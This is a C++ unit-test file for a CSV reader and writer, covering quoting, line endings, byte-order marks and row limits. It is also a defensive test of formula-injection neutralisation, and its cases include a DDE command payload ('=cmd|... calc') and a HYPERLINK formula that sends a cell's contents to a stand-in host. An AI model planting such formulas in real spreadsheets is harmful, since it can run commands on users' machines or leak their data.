#include <fcntl.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <string>
#include <vector>

#include "review/csv.h"
#include "support/temp_dir.h"

namespace corvane {
namespace {

using Rows = std::vector<std::vector<std::string>>;

// The rows the reader gives, and the row index (from 0) at which reading failed.
Rows ReadAll(CCsvReader& reader, int* pnFailedRow = nullptr) {
    Rows rows;
    std::vector<std::string> vecCells;
    for (;;) {
        const int nRead = reader.ReadRow(vecCells);
        if (nRead == 1)
            break;
        // The rows read before a failure stay in the result, so their count is the index of the
        // row that failed: one good row before it gives 1.
        if (nRead < 0) {
            if (pnFailedRow)
                *pnFailedRow = static_cast<int>(rows.size());
            break;
        }
        rows.push_back(vecCells);
    }
    return rows;
}

Rows ReadAll(const std::string& u8Text, int* pnFailedRow = nullptr) {
    CCsvReader reader(u8Text);
    return ReadAll(reader, pnFailedRow);
}

TEST(Csv, WrittenRowsReadBackWhateverTheCellsHold) {
    const Rows rows = {{"plain", "", "with,comma", "with \"quotes\""},
                       {"line\r\nbreak", "cr\ronly", "lf\nonly", "Jos\xC3\xA9 \xE2\x82\xAC"},
                       {""}};
    std::string u8Text;
    for (const auto& row : rows)
        AppendCsvRow(u8Text, row);
    // The 56 bytes are the first row with its CR LF (39), the cell holding a CR LF (13), a comma
    // and the first three bytes of the next cell. A comma, quote or line break makes a cell
    // quoted, and a quote inside it is doubled.
    EXPECT_EQ(u8Text.substr(0, 56),
              "plain,,\"with,comma\",\"with \"\"quotes\"\"\"\r\n\"line\r\nbreak\",\"cr");
    EXPECT_EQ(ReadAll(u8Text), rows);

    // A first cell that starts with a byte-order mark keeps it: it is not the text's own.
    const Rows marked = {
        {"\xEF\xBB\xBF"
         "a",
         "b"}};
    std::string u8Marked;
    AppendCsvRow(u8Marked, marked[0]);
    EXPECT_EQ(ReadAll(u8Marked), marked);
}

TEST(Csv, ReadsWhatSpreadsheetsWriteAndRefusesBrokenQuotes) {
    struct SCase {
        const char* m_pszName;
        std::string m_u8Text;
        Rows m_rows;
        int m_nFailedRow;  // -1: reads to the end
    };
    const SCase kCases[] = {
        {"byte order mark and LF ends",
         "\xEF\xBB\xBF"
         "a,b\nc,d\n",
         {{"a", "b"}, {"c", "d"}},
         -1},
        {"CR ends, no final line end", "a\rb", {{"a"}, {"b"}}, -1},
        {"trailing empty cell", "a,\r\n", {{"a", ""}}, -1},
        {"quoted empty and doubled quotes", "\"\",\"\"\"\"\r\n", {{"", "\""}}, -1},
        {"unterminated quote", "a\r\n\"open,b\r\n", {{"a"}}, 1},
        {"text after the closing quote", "\"a\"b,c\r\n", {}, 0},
    };
    for (const SCase& testCase : kCases) {
        SCOPED_TRACE(testCase.m_pszName);
        // ReadAll sets this only on failure, so -1 remains when the text was read to its end.
        int nFailedRow = -1;
        EXPECT_EQ(ReadAll(testCase.m_u8Text, &nFailedRow), testCase.m_rows);
        EXPECT_EQ(nFailedRow, testCase.m_nFailedRow);
    }
}

TEST(Csv, CellsASpreadsheetWouldRunAreMarkedAndReadBackExactly) {
    struct SCase {
        std::string m_u8Cell;
        std::string m_u8Written;
    };
    // A leading =, +, -, @, tab or CR gets an apostrophe in front. A cell that already starts with
    // an apostrophe gets one more, so that taking one off gives the cell back: '' is written as
    // '''. A leading space or LF gets none.
    const SCase kCases[] = {
        {"=1+1", "'=1+1"},
        {"+1", "'+1"},
        {"-Town", "'-Town"},
        {"@SUM(1+1)", "'@SUM(1+1)"},
        {"\tx", "'\tx"},
        {"\rx", "\"'\rx\""},
        {"'quoted", "''quoted"},
        {"'", "''"},
        {"''", "'''"},
        {"=HYPERLINK(\"http://x.invalid/?\"&A1,\"Click\")",
         "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"Click\"\")\""},
        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
        {"a=b", "a=b"},
        {" =x", " =x"},
        {"\nx", "\"\nx\""},
        {"", ""},
    };
    for (const SCase& testCase : kCases) {
        SCOPED_TRACE(testCase.m_u8Written);
        std::string u8Text;
        AppendCsvRow(u8Text, {testCase.m_u8Cell, "z"});
        EXPECT_EQ(u8Text, testCase.m_u8Written + ",z\r\n");
        EXPECT_EQ(ReadAll(u8Text), Rows({{testCase.m_u8Cell, "z"}}));
    }
    // A cell a spreadsheet saved without its mark reads as it stands.
    EXPECT_EQ(ReadAll("=1+1,'x\r\n"), Rows({{"=1+1", "x"}}));
}

TEST(Csv, AFileReadsAsItsTextAcrossBlocksUpToTheRowLimit) {
    const std::string u8Long(100000, 'x');
    // The second row's CR LF straddles the end of the first 64 KiB block.
    const std::string u8Fill(65536 - 3 - 3 - 1, 'y');
    const std::string kTexts[] = {
        "\xEF\xBB\xBF" + std::string("a,b\r\n\"") + u8Long + "\r\n\"\",\"\"c\r\n",
        "\xEF\xBB\xBFh\r\n" + u8Fill + "\r\nlast",
        "\"" + u8Long,
    };
    CTempDir dir;
    for (const std::string& u8Text : kTexts) {
        SCOPED_TRACE(u8Text.size());
        const int nFd = ::open(dir.Write("t.csv", u8Text).c_str(), O_RDONLY);
        ASSERT_GE(nFd, 0);
        CCsvReader fileReader(nFd);
        int nFileFailed = -1, nFailed = -1;
        const Rows rows = ReadAll(u8Text, &nFailed);
        EXPECT_EQ(ReadAll(fileReader, &nFileFailed), rows);
        EXPECT_EQ(nFileFailed, nFailed);
        EXPECT_FALSE(rows.empty() && nFailed < 0);
        ::close(nFd);
    }
    // Past the limit, reading stops with the reason.
    const std::string u8TooLong = "a,b\r\n" + u8Long;  // the reader views the text it reads
    CCsvReader limited(u8TooLong, 1000);
    std::vector<std::string> vecCells;
    EXPECT_EQ(limited.ReadRow(vecCells), 0);
    EXPECT_EQ(limited.ReadRow(vecCells), -1);
    EXPECT_EQ(limited.GetError(), "the row is longer than 1,000 bytes");
}

TEST(Csv, RowLinesCountBreaksInsideCells) {
    CCsvReader reader("h\r\n\"two\r\nlines\",x\r\nnext\r\n");
    std::vector<std::string> vecCells;
    ASSERT_EQ(reader.ReadRow(vecCells), 0);
    ASSERT_EQ(reader.ReadRow(vecCells), 0);
    EXPECT_EQ(reader.GetRowLine(), 2);
    ASSERT_EQ(reader.ReadRow(vecCells), 0);
    EXPECT_EQ(reader.GetRowLine(), 4);
    EXPECT_EQ(reader.ReadRow(vecCells), 1);
}

}  // namespace
}  // namespace corvane
